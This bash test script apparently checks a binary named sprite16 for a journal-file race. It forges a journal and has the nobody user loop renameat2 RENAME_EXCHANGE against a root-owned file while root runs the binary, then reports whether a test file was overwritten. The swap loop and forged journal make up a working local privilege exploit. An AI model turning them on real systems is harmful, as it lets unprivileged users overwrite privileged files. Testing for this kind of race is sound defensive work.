#!/usr/bin/env bash
# The swap of a journal's name between the start's look and its open, as
# another user would try it: in a directory owned by nobody, root's own
# file sits under the journal's name of root's victim.dat, and nobody
# swaps it (renameat2 RENAME_EXCHANGE, in a loop) with a true journal of
# nobody's own that records a write over victim.dat. Root runs
# `sprite16 info /dev/null` there RUNS times, and the script says after how
# many runs victim.dat was overwritten, if it was.
#
#     sudo bench/journal_swap.sh BINARY [RUNS] [FORMAT]
#
# FORMAT is the journal format the binary reads: 2 (with its checksum, the
# default) or 1 (the format before, for the build before).
set -euo pipefail
binary=$(realpath "$1")
runs=${2:-300}
format=${3:-2}
[ "$(id -u)" = 0 ] || { echo "needs root" >&2; exit 2; }
dir=$(mktemp -d)
trap 'kill "${swapper:-}" 2>/dev/null || true; rm -rf "$dir"' EXIT
chmod 755 "$dir"
cd "$dir"
for i in $(seq 20); do printf 'victim contents '; done > victim.dat
ln victim.dat other.dat
/usr/bin/python3 - "$format" <<'PY'
import os, sys, zlib
st = os.stat("victim.dat")
old = open("victim.dat", "rb").read()
new = b"FORGED BY NOBODY" * 16
target = os.path.abspath("victim.dat").encode()
body = b"sprite16 journal %s %d %d %d %d %d\n" % (sys.argv[1].encode(), st.st_dev, st.st_ino, len(old), len(new),
                                              len(target)) + target + old + new
if sys.argv[1] == "2":
    body += b"%08x\n" % zlib.crc32(body)
open("forged", "wb").write(body)
PY
export JOURNAL=.sprite16-$(stat -c %d victim.dat)-$(stat -c %i victim.dat).journal
echo "root's own file" > "$JOURNAL"
chown 65534:65534 forged .
setpriv --reuid=65534 --regid=65534 --clear-groups /usr/bin/python3 -c '
import ctypes, os
libc = ctypes.CDLL(None, use_errno=True)
journal = os.environ["JOURNAL"].encode()
while True:
    libc.renameat2(-100, b"forged", -100, journal, 2)  # AT_FDCWD, RENAME_EXCHANGE
' &
swapper=$!
for i in $(seq "$runs"); do
  "$binary" info /dev/null >/dev/null 2>&1 || true
  if ! grep -q victim victim.dat; then
    echo "$binary: victim.dat overwritten after $i runs"
    exit 0
  fi
done
echo "$binary: victim.dat intact after $runs runs"
